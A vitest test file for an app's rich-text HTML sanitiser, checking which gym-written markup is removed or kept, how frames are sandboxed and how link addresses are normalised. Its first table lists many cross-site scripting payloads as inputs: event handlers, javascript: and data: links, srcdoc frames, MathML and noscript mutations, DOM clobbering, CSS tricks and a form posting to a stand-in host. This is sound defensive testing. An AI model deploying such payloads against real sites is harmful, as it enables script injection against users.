/*
 * Pins down what gym-written HTML may still hold once sanitised. One table lists content with
 * patterns that must not appear in the output, another gives the exact output for content that is
 * kept, and further tables settle which frames stay and where a link leads. Most cases go through
 * `clean` or `parsed` with one fixed origin, because relative addresses are resolved against it.
 * The last tests hold the variant that keeps its results to the same output as the plain
 * sanitiser.
 */
import { describe, expect, it } from 'vitest';
import { FRAME_SANDBOX, linkAddress, OWN_FRAME_SANDBOX, sanitisedRichText, sanitiseRichText } from './sanitise';

/**
 * The app's own site in these tests: relative pictures and frames resolve against it. It is plain
 * `http` on purpose for the link cases further down, where a base of the same scheme changes how
 * an address is read.
 */
const ORIGIN = 'http://demo.localhost:8100';
const clean = (html: string) => sanitiseRichText(html, ORIGIN);
/** The sanitised text parsed again, as the page will hold it. */
const parsed = (html: string) => {
  // Parsing the output back lets a test read single attributes with entities decoded, independent
  // of the order in which they were written.
  const box = document.createElement('div');
  box.innerHTML = clean(html);
  return box;
};
/**
 * An embed address that is kept by itself. In the `srcdoc` row above all, the frame may therefore
 * stay, and only its `srcdoc` has to go.
 */
const YT = 'https://www.youtube.com/embed/aclHkVaku9U';

describe('the sanitiser of rich text', () => {
  // Each entry: what a gym's text may hold, and what must never come out of it.
  it.each([
    ['a script element', '<p>a</p><script>alarm(1)</script>', /script|alarm/i],
    ['a script in upper case', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>', /script|evil/i],
    ['an onerror picture', '<img src=x onerror="alarm(1)">', /onerror|alarm/i],
    ['an onload body', '<body onload=alarm(1)>', /onload|alarm/i],
    ['an onclick', '<p onclick="alarm(1)">x</p>', /onclick|alarm/i],
    ['an onmouseover', '<b onmouseover=alarm(1)>x</b>', /onmouseover|alarm/i],
    ['an onfocus with autofocus', '<div tabindex=1 autofocus onfocus=alarm(1)>x</div>', /onfocus|autofocus|alarm/i],
    ['an ontoggle', '<details open ontoggle=alarm(1)>', /ontoggle|alarm/i],
    ['an onanimationstart', '<style>@keyframes x{}</style><p style="animation-name:x" onanimationstart="alarm(1)">', /onanimationstart|alarm|keyframes/i],
    ['a javascript: link', '<a href="javascript:alarm(1)">x</a>', /javascript|alarm/i],
    ['a javascript: link with entities', '<a href="jav&#x09;ascript&colon;alarm(1)">x</a>', /javascript|alarm|href/i],
    ['a javascript: link in mixed case and spaces', '<a href="  JaVaScRiPt:alarm(1)">x</a>', /javascript|alarm/i],
    ['a data: link', '<a href="data:text/html,<script>alarm(1)</script>">x</a>', /data:|alarm/i],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>', /vbscript/i],
    ['a srcdoc frame', `<iframe src="${YT}" srcdoc="<script>alarm(1)</script>"></iframe>`, /srcdoc|alarm/i],
    ['a frame without src, with srcdoc', '<iframe srcdoc="<script>alarm(1)</script>"></iframe>', /iframe|alarm/i],
    ['a frame from another host', '<iframe src="https://evil.example/embed/x"></iframe>', /iframe|evil/i],
    ['a frame of a look-alike host', '<iframe src="https://www.youtube.com.evil.example/embed/x"></iframe>', /iframe|evil/i],
    ['a frame of YouTube outside its embeds', '<iframe src="https://www.youtube.com/watch?v=x"></iframe>', /iframe/i],
    ['a javascript: frame', '<iframe src="javascript:alarm(1)"></iframe>', /iframe|alarm/i],
    ['a frame with credentials', '<iframe src="https://user:pw@www.youtube.com/embed/x"></iframe>', /iframe/i],
    ['an object', '<object data="https://evil.example/x.swf"></object>', /object|evil/i],
    ['an embed', '<embed src="https://evil.example/x">', /embed|evil/i],
    ['an SVG with script', '<svg><script>alarm(1)</script></svg>', /svg|script|alarm/i],
    ['an SVG with onload', '<svg onload=alarm(1)><circle r=5></circle></svg>', /svg|onload|alarm/i],
    ['an SVG with a javascript: link', '<svg><a xlink:href="javascript:alarm(1)"><text>x</text></a></svg>', /svg|javascript|alarm/i],
    ['a MathML trick', '<math><mtext><table><mglyph><style><img src=x onerror=alarm(1)>', /onerror|alarm|math/i],
    ['a form', '<form action="https://evil.example/"><input name=pw><button>Ok</button></form>', /form|input|button|evil/i],
    ['a form action on a button', '<button formaction="javascript:alarm(1)">x</button>', /button|formaction|alarm/i],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', /meta|refresh|evil/i],
    ['a base element', '<base href="https://evil.example/">', /base|evil/i],
    ['a link element', '<link rel=stylesheet href="https://evil.example/x.css">', /link|evil/i],
    ['a style element', '<style>body{background:url(javascript:alarm(1))}</style>', /style|alarm/i],
    ['a CSS expression', '<p style="width: expression(alarm(1))">x</p>', /expression|alarm/i],
    ['a CSS url(javascript:)', '<p style="background-image: url(javascript:alarm(1))">x</p>', /url\(|javascript|alarm/i],
    ['a CSS url of another host', '<p style="background: url(https://evil.example/track.png)">x</p>', /url\(|evil/i],
    ['a CSS escape', '<p style="color: red; background: u\\72 l(x)">x</p>', /\\|background/i],
    ['a cover over the app', '<div style="position: fixed; inset: 0; z-index: 9999">x</div>', /position|z-index|inset/i],
    ['a template', '<template><img src=x onerror=alarm(1)></template>', /template|onerror|alarm/i],
    ['a noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alarm(1)>">', /onerror|alarm/i],
    ['a clobbering id', '<img name="getElementById" id="cookie" src="/a.png">', /name=|id=/i],
    ['a class of the app', '<div class="ion-page">x</div>', /class/i],
    ['a data picture of SVG', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxhcm0oMSk+">', /svg|data:/i],
    ['a picture of another scheme', '<img src="javascript:alarm(1)">', /javascript|alarm/i],
    ['a target on a link', '<a href="https://ok.example/" target="_top">x</a>', /target/i],
    ['a video with poster', '<video poster="javascript:alarm(1)" src="x"></video>', /video|alarm/i],
  ])('removes %s', (_name, html, never) => {
    // The pattern runs over the whole output, text included, so dropping a `script` tag but
    // leaving `alarm(1)` behind as words would fail too. It says only what must be absent: the
    // `target` row passes with the link still there, and an empty result passes any row. That
    // wanted content survives is the next table's job.
    expect(clean(html)).not.toMatch(never);
  });

  it.each([
    ['text formatting', '<p>Hola <strong>gente</strong> <em>y</em> <u>más</u></p>', '<p>Hola <strong>gente</strong> <em>y</em> <u>más</u></p>'],
    ['lists', '<ul><li>a</li></ul><ol><li>b</li></ol>', '<ul><li>a</li></ul><ol><li>b</li></ol>'],
    ['a table', '<table><thead><tr><th colspan="2">a</th></tr></thead><tbody><tr><td>1</td><td>2</td></tr></tbody></table>',
      '<table><thead><tr><th colspan="2">a</th></tr></thead><tbody><tr><td>1</td><td>2</td></tr></tbody></table>'],
    ['a web link', '<a href="https://www.velnaro.com/x?a=1">sitio</a>', '<a href="https://www.velnaro.com/x?a=1" rel="noopener noreferrer">sitio</a>'],
    ['a relative link, without its address', '<a href="/tabs/tab1">x</a>', '<a rel="noopener noreferrer">x</a>'],
    ['a relative picture, made absolute', '<img src="/assets/x.svg" alt="x">', `<img src="${ORIGIN}/assets/x.svg" alt="x" loading="lazy">`],
    ['a web picture', '<img src="https://cdn.example/a.jpg" width="640">', '<img src="https://cdn.example/a.jpg" width="640" loading="lazy">'],
    ['a raster data picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=" loading="lazy">'],
    ['the allowed styles', '<p style="text-align: center; color: red; position: absolute">x</p>', '<p style="text-align: center; color: red">x</p>'],
  ])('keeps %s', (_name, html, out) => {
    // An exact comparison, so attribute order and additions count. Links gain `rel` even when
    // their address is dropped, pictures gain `loading="lazy"`, and a style loses only the
    // declarations that are not allowed: `position` goes while `text-align` and `color` stay.
    expect(clean(html)).toBe(out);
  });

  // Pages of other hosts get one sandbox and the app's own `/videos.html` gets another, whether it
  // is written as a path or with the full origin. A query does not change the match.
  it.each([
    [YT, FRAME_SANDBOX],
    ['https://www.youtube-nocookie.com/embed/aclHkVaku9U?start=3', FRAME_SANDBOX],
    ['https://onedrive.live.com/embed?resid=ABC&authkey=x', FRAME_SANDBOX],
    ['/videos.html?v=abc', OWN_FRAME_SANDBOX],
    [`${ORIGIN}/videos.html`, OWN_FRAME_SANDBOX],
  ])('keeps the frame %s, sandboxed', (src, sandbox) => {
    // The text brings its own `sandbox` and `allow`, asking for top navigation, forms, camera and
    // microphone. The assertions below show that both are replaced by the app's values, not merged
    // with them.
    const frame = parsed(`<iframe src="${src}" sandbox="allow-top-navigation allow-forms" allow="camera; microphone" width="560"></iframe>`).querySelector('iframe');
    expect(frame).not.toBeNull();
    expect(frame!.getAttribute('sandbox')).toBe(sandbox);
    expect(frame!.getAttribute('allow')).toBe('encrypted-media; picture-in-picture; fullscreen');
    expect(frame!.getAttribute('src')).toBe(new URL(src, ORIGIN).href);
  });

  // Near misses of the allowed frames, each wrong in one respect: a longer file name, another
  // page, another path on an allowed host, `http` in place of `https`, nothing after `/embed/`,
  // and the right page on a foreign host.
  it.each([
    ['/videos.htmlx'],
    ['/other.html'],
    ['https://onedrive.live.com/download?resid=x'],
    ['http://www.youtube.com/embed/x'],
    ['https://www.youtube.com/embed/'],
    ['https://evil.example/videos.html'],
  ])('drops the frame %s', (src) => {
    expect(parsed(`<iframe src="${src}"></iframe>`).querySelector('iframe')).toBeNull();
  });

  // A scheme without "//" names an address of its own, never a path of the app's site.
  it.each([
    ['https://www.velnaro.com/x?a=1', 'https://www.velnaro.com/x?a=1'],
    ['http:evil.example', 'http://evil.example/'],
    ['https:evil.example/x?y=1', 'https://evil.example/x?y=1'],
    ['http:/evil.example', 'http://evil.example/'],
    ['http:///evil.example', 'http://evil.example/'],
    ['http:\\\\evil.example', 'http://evil.example/'],
    ['HTTP:Evil.Example', 'http://evil.example/'],
    ['  http:evil.example  ', 'http://evil.example/'],
    ['http:', null],
    ['http://', null],
    ['https:', null],
    ['//evil.example/x', null],
    ['evil.example', null],
    ['/tabs/tab1', null],
    ['tabs/tab1', null],
    ['#top', null],
    ['', null],
    [null, null],
    ['mailto:a@b.example', null],
    ['javascript:alarm(1)', null],
    ['httpx:evil.example', null],
  ])('a link to %j leads to %j', (href, address) => {
    // With `http` or `https` and a host, the address is normalised: slashes missing, extra or
    // reversed are put right, case is lowered in the host, and outer spaces go. Everything else
    // gives `null`, including a scheme with no host, a bare host name and a path, so a link never
    // leads to a place inside the app.
    expect(linkAddress(href)).toBe(address);
  });

  it('writes a link without "//" as the absolute address it names, for the app origin it is read at', () => {
    const link = parsed('<a href="http:evil.example">x</a>').querySelector('a');
    expect(link!.getAttribute('href')).toBe('http://evil.example/');
    // Pictures follow the same reading, although they, unlike links, may also be relative to the
    // app's origin.
    expect(sanitiseRichText('<img src="http:evil.example/a.png">', 'http://demo.localhost:8100')).toBe('<img src="http://evil.example/a.png" loading="lazy">');
  });

  it.each([[undefined], [null], [12], [{}], ['']])('gives nothing for %o', (html) => {
    // The input is untyped service data, so a number or an object must give an empty text, not
    // `12` or `[object Object]` on the page.
    expect(sanitiseRichText(html, ORIGIN)).toBe('');
  });
});

describe('rich text sanitised once per text', () => {
  it('gives what the sanitiser gives, for each origin apart, the second time as the first', () => {
    const post = '<p onclick="x()">Hola <a href="/web/qr?id=1">código</a></p><img src="pic.png">';
    const other = 'http://fuerza.localhost:8100';
    // The origins alternate, so the third and fourth calls repeat a text already handled. If
    // results were kept by text alone, the second call would return the markup made for the first
    // origin and fail here.
    for (const origin of [ORIGIN, other, ORIGIN, other]) expect(sanitisedRichText(post, origin)).toBe(sanitiseRichText(post, origin));
    // Shows that the loop above really compares different outputs: `pic.png` becomes an address
    // under each origin. The link cannot make the difference, since a relative one loses its
    // address under both.
    expect(sanitisedRichText(post, ORIGIN)).not.toBe(sanitisedRichText(post, other));
    expect(sanitisedRichText('', ORIGIN)).toBe('');
    // Empty and missing texts give the same empty result here as in the plain sanitiser.
    expect(sanitisedRichText(undefined, ORIGIN)).toBe('');
  });
});
